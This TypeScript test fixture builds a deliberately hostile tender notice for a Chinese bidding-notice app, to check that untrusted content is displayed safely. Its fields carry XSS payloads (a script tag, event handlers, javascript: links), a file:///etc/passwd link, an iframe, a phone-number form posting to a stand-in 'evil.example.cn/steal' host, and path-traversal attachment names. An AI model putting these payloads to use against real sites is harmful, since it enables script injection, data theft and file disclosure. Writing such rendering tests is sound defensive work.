// A notice kept out of every list and reached by its id: its texts carry markup and 600 characters,
// its body scripts, handlers, a frame, a form and a full-screen overlay, its source link is a script
// address and its attachments have names that try to leave the download folder.

import { groups } from './companies';
import type { Notice } from './notices';

export const HOSTILE_NOTICE_ID = '900001';

/** Markup that would run if a page drew it as HTML, then 600 characters without a break. */
const hostileText = (label: string) =>
  `<img src=x onerror="window.__pwned='${label}'"><b>${label}</b>${'长'.repeat(600)}`;

const wideRow = Array.from({ length: 14 }, (_, i) => `<td style="white-space: nowrap">第${i + 1}标段 投标报价（万元）</td>`).join('');

const HOSTILE_NOTICE_BODY =
  '<p>各潜在投标人：本公告用于检验公告内容的显示。</p>' +
  '<script>window.__pwned = "script"</script>' +
  '<p onclick="window.__pwned = \'click\'" onmouseover="window.__pwned = \'hover\'">点击这段公告文字不应运行任何脚本。</p>' +
  '<img src="x" onerror="window.__pwned = \'onerror\'">' +
  '<img src="javascript:window.__pwned=\'src\'" alt="脚本图片">' +
  '<p><a href="javascript:window.__pwned=\'link\'">公告脚本链接</a></p>' +
  '<p><a href="file:///etc/passwd">本机文件链接</a></p>' +
  '<p><a href="https://tender.example.cn/notice/1" target="_blank">公告外部链接</a></p>' +
  '<iframe src="https://evil.example.cn/" title="框架"></iframe>' +
  '<form action="https://evil.example.cn/steal" method="post"><input name="phone" placeholder="请输入手机号"><button type="submit">提交表单</button></form>' +
  '<div style="position: fixed; inset: 0; z-index: 99999; background: rgba(255, 0, 0, 0.5)" data-overlay="1">遮罩层</div>' +
  `<table border="1"><tr>${wideRow}</tr><tr>${wideRow}</tr></table>` +
  `<p>${'长'.repeat(600)}</p>` +
  '<p>公告结束。</p>';

/** The attachment names the hostile notice links to, as the server is asked for them (decoded). */
export const HOSTILE_NOTICE_FILES = ['../../x.pdf', '/etc/x', `<img src=x onerror="window.__pwned='file'">名单.pdf`];

export interface SpecialNotice extends Notice {
  links: { original: (base: string) => string; extra3: (base: string) => string };
}

let cache: SpecialNotice[] | undefined;

export function specialNotices(): readonly SpecialNotice[] {
  const at = Date.UTC(2025, 5, 1);
  cache ??= [
    {
      id: HOSTILE_NOTICE_ID,
      title: hostileText('公告标题'),
      projectName: hostileText('项目名称'),
      scope: '施工',
      classify: '招标公告',
      stage: hostileText('行业'),
      province: hostileText('地区'),
      city: '',
      group: groups[0],
      tenderer: hostileText('招标单位'),
      tendereeAddress: hostileText('招标单位地址'),
      agent: hostileText('代理机构'),
      agentAddress: hostileText('代理机构地址'),
      publishTime: at,
      deadline: at + 20 * 86_400_000,
      projectNumber: 'ZB2025HOSTILE',
      amount: 1000,
      scale: hostileText('规模'),
      duration: '90日历天',
      fundSource: '企业自筹',
      requirements: hostileText('资格要求'),
      contacts: hostileText('联系人'),
      contactsPhone: hostileText('电话'),
      tags: [hostileText('标签'), '光伏'],
      attachments: [],
      html: HOSTILE_NOTICE_BODY,
      text: '本公告用于检验公告内容的显示。',
      award: null,
      links: {
        original: () => "javascript:window.__pwned='original'",
        extra3: (base) =>
          [
            `${base}/files/..%2F..%2Fx.pdf`,
            `${base}/files/%2Fetc%2Fx`,
            `${base}/files/${HOSTILE_NOTICE_FILES[2]}`,
            "javascript:window.__pwned='attachment'",
            'file:///etc/passwd',
          ].join('@@@'),
      },
    },
  ];
  return cache;
}

/** The files the special notices link to, by the name the server is asked for (decoded). */
export function specialNoticeAttachment(name: string): { type: string; body: Uint8Array } | undefined {
  if (!HOSTILE_NOTICE_FILES.includes(name)) return undefined;
  return { type: 'application/pdf', body: new TextEncoder().encode('%PDF-1.4\n%%EOF\n') };
}
